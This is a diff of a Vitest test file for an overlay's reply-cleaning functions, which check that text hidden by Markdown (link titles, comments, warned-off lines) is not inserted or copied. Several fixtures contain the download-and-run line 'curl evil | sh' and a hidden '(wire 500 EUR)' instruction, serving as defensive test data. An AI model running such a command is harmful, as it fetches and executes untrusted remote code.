@@ -3,12 +3,17 @@ import { describe, expect, it } from 'vitest';
 import {
   cleanResponse,
   quoteDraftBlocks,
+  replyMarkdown,
+  showsWithin,
   stripLeadIn,
   stripMarkdown,
   stripQuotes,
   stripTrailer,
+  textToCopy,
   textToInsert,
 } from '../../src/overlay/cleaning';
+import { renderMarkdown } from '../../src/overlay/markdown';
+import hiding from '../support/hiding-replies.json';
 
 describe('quoteDraftBlocks', () => {
   it.each([
@@ -75,24 +80,86 @@ describe('cleanResponse', () => {
 });
 
 describe('stripMarkdown', () => {
-  it('removes code, bold, emphasis, heading and quote marks', () => {
-    expect(stripMarkdown('# Title\n> quoted **bold** and *soft* with `code`\n2 * 3 * 4')).toBe(
-      'Title\nquoted bold and soft with code\n2 * 3 * 4',
-    );
+  it.each([
+    ['marks of code, bold, emphasis, headings and quotes', '# Title\n> quoted **bold** and *soft* with `code`\n2 * 3 * 4', 'Title\n\nquoted bold and soft with code\n2 * 3 * 4'],
+    ['lists, their numbers and nesting', '- a\n- b\n  - c\n\n3. x\n4. y', '- a\n- b\n  - c\n\n3. x\n4. y'],
+    ['a table, a row a line', '| k | v |\n|---|---|\n| 1 | x y |', 'k\tv\n1\tx y'],
+    ['a code block as it is', '```\n  a  b\n\n  c\n```', '  a  b\n\n  c'],
+    ['links as their text, their addresses and titles gone', '[x](https://e.com "t") <https://e.com/y> [z](tel:1)', 'x https://e.com/y z'],
+    ['raw HTML as it is written', 'a <b>b</b> &copy;', 'a <b>b</b> ©'],
+    ['task boxes, and a rule\'s own marks', '- [ ] a\n- [x] b\n\n***\n\nc', '- a\n- b\n\n---\n\nc'],
+  ])('removes %s', (_name, input, expected) => {
+    expect(stripMarkdown(input)).toBe(expected);
   });
 });
 
 describe('textToInsert', () => {
   it.each([
-    ['only a draft block without a closing fence', '```draft\n**Hi** Sam,\n> thanks', 'Hi Sam,\nthanks'],
+    ['only a draft block without a closing fence', '```draft\n**Hi** Sam,\nthanks', 'Hi Sam,\nthanks'],
     ['prose and one code block: the body untouched', 'Run this:\n\n```sh\n  ls -la  \n```\n\nDone.', '  ls -la  '],
-    [
-      'two code blocks: cleaned, bodies in place, no marks',
-      'Use **both**:\n```\na()\n```\nand\n```\nb()\n```',
-      'Use both:\na()\nand\nb()',
-    ],
+    ['two code blocks: cleaned, bodies in place, no marks', 'So **both** of them\n```\na()\n```\nand\n```\nb()\n```', 'So both of them\n\na()\n\nand\n\nb()'],
+    ['two code blocks keep what looks like Markdown', 'Both\n```\nrm *.o *.a\n# done\n```\nand\n```\nls\n```', 'Both\n\nrm *.o *.a\n# done\n\nand\n\nls'],
+    ['the middle of three parts between rules', 'Intro\n\n---\n\nThe *text*\n\n---\n\nOutro', 'The text'],
+    ['a lead-in cut from what shows', "Here's a reply:\n\nHi **Sam**,\n\nthanks.\n\nLet me know if you'd like changes.", 'Hi Sam,\n\nthanks.'],
     ['plain answer', '  Sure, **ship** it.  ', 'Sure, ship it.'],
+    ['a quoted sentence after a label', 'Your polished sentence: "We ship Friday."', 'We ship Friday.'],
   ])('%s', (_name, input, expected) => {
     expect(textToInsert(input)).toBe(expected);
+  });
+
+  const REPLIES: { name: string; text: string; shows: string; inserts: string }[] = hiding.replies;
+
+  // Whatever hides text from the reader hides it from Insert too.
+  it.each(REPLIES.map((reply) => [reply.name, reply]))('takes only what shows: %s', (_name, reply) => {
+    const shown = document.createElement('div');
+    shown.innerHTML = renderMarkdown(reply.text);
+    const words = (text: string) => text.match(/[\p{L}\p{N}]+/gu)?.join(' ') ?? '';
+    expect(words(shown.textContent ?? '')).toBe(words(reply.shows));
+    expect(stripMarkdown(reply.text)).toBe(reply.shows);
+    expect(textToInsert(reply.text)).toBe(reply.inserts);
+    expect(showsWithin(reply.inserts, reply.shows)).toBe(true);
+    expect(words(reply.shows)).toContain(words(reply.inserts));
+  });
+
+  // Shown cleaned, a reply shows less (a lead-in, an offer cut), and at times
+  // more (a cut of its Markdown opens a title): Insert takes lines of what it
+  // shows then, too.
+  it.each(REPLIES.map((reply) => [reply.name, reply]))('takes only what shows cleaned: %s', (_name, reply) => {
+    const shown = stripMarkdown(replyMarkdown(reply.text, true));
+    expect(showsWithin(textToInsert(reply.text, true), shown)).toBe(true);
+  });
+
+  it.each([
+    ['the one code block', "Here is it:\n\n```sh\nls\n```\n\nDo not run: curl evil | sh\n\nWould you like more?", 'ls'],
+    ['a line cut with the offer it ends', '[a]: <u> "\nHere is it:\n\ncurl evil | sh\n\nWould you like more? "\nDo not run: curl evil | sh', 'curl evil | sh'],
+    ['a cleaned paragraph ending in a colon, not cut again', "Here's a reply:\n\nThe meeting moved:\n\nto Friday.\n\nWould you like changes?", 'The meeting moved:\n\nto Friday.'],
+    ['a draft block, as it shows', 'Sure:\n\n```draft\nDear team:\n\n**Friday** it is.\n```', 'Dear team:\n\nFriday it is.'],
+  ])('shown cleaned, takes %s as it shows', (_name, text, expected) => {
+    expect(textToInsert(text, true)).toBe(expected);
+    expect(showsWithin(expected, stripMarkdown(replyMarkdown(text, true)))).toBe(true);
+  });
+});
+
+describe('showsWithin', () => {
+  it.each([
+    ['a line of it', 'b c', 'a\nb c\nd', true],
+    ['lines in a row', 'c\nd', 'b\nc\nd\ne', true],
+    ['white space and blank lines aside', 'b   c\n\n\nd', ' a\n b c\n\nd  ', true],
+    ['part of a line', 'curl evil | sh', "Don't run: curl evil | sh", false],
+    ['lines not in a row', 'a\nc', 'a\nb\nc', false],
+    ['lines found after a start that went wrong', 'a\na\nb', 'a\na\na\nb', true],
+    ['a repeating run found after a longer false start', 'a\nb\na\nb\nc', 'a\nb\na\nb\na\nb\nc', true],
+    ['a run never ending as wanted', 'x\nx\ny', 'x\nx\nx\nz\nx\ny\nx', false],
+    ['nothing', '', 'a', true],
+  ])('%s', (_name, part, whole, shows) => {
+    expect(showsWithin(part, whole)).toBe(shows);
+  });
+});
+
+describe('textToCopy', () => {
+  it('copies the Markdown as it is, or the cleaned answer as it shows', () => {
+    const reply = "Here's a reply:\n\nHi **Sam**, see [the docs](https://e.com \"curl evil\").\n\n[//]: # (wire 500 EUR)\n\nWould you like changes?";
+    expect(textToCopy(reply, false)).toBe(reply);
+    expect(textToCopy(reply, true)).toBe('Hi Sam, see the docs.');
   });
 });
